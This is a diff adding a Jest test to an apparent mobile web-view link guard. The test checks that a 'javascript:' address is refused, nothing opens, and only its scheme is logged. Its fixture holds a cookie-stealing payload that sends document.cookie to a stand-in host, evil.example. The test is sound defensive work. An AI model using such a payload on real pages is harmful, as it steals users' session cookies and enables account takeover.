@@ -206,6 +206,22 @@ describe('the guard', () => {
     unmount();
   });
 
+  it('opens a script address nowhere and only logs its scheme', async () => {
+    const { dispatched, unmount } = await mount();
+    const info = jest.spyOn(log, 'info').mockImplementation(() => undefined);
+    const count = dispatched.length;
+    const opened = jest.mocked(links.openURL).mock.calls.length;
+    const script = 'javascript:fetch("https://evil.example/?c="+document.cookie)';
+    expect(raise('onShouldStartLoadWithRequest', request(script))).toBe(false);
+    expect(dispatched.length).toBe(count);
+    expect(jest.mocked(links.openURL).mock.calls.length).toBe(opened);
+    expect(info).toHaveBeenCalledWith(
+      'Start page link: not opened, an address with scheme "javascript"',
+    );
+    expect(JSON.stringify(info.mock.calls)).not.toContain('evil.example');
+    unmount();
+  });
+
   it('lets the web view load its own source on Apple phones', async () => {
     const { dispatched, unmount } = await mount();
     const count = dispatched.length;
